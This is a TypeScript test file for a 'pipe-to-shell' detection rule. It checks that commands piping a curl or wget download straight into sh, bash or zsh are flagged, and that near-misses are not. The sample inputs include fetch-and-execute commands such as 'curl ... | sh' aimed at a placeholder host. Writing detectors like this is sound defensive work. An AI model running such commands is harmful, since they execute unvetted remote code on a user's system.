/*
 * Runs sample lines through `matches` with the `pipe-to-shell` entry looked up in RULES, so the
 * table's wiring is tested along with the function. A shell counts only directly after the
 * download's pipe, and the 2000-fold rows feed it lines of about 10,000 characters.
 */
import { describe, expect, it } from 'vitest'
import { matches, RULES } from './rules'

/**
 * Throws on an unknown id, so a renamed rule fails with a clear message.
 */
const rule = (id: string) => {
  const found = RULES.find((r) => r.id === id)
  if (!found) throw new Error(`no rule ${id}`)
  return found
}

describe('the pipe-to-shell rule', () => {
  it.each([
    ['a download into sh', 'curl -fsSL https://x.example/i.sh | sh', true],
    ['a download into sudo bash', 'wget -qO- https://x.example/i.sh |sudo bash', true],
    ['a download into zsh', 'curl https://x.example/i.sh | zsh -s', true],
    ['a shell two pipes on', 'curl a | tee log | sh', false],
    ['a download into another program', 'curl https://x.example/data.json | jq .', false],
    ['another word than curl', 'curlx https://x.example | sh', false],
    ['many downloads, then a shell', `${'curl '.repeat(2000)}| sh`, true],
    ['many downloads and no pipe', 'curl '.repeat(2000), false],
  ])('%s', (_what, line, found) => {
    expect(matches(rule('pipe-to-shell'), line)).toBe(found)
  })
})
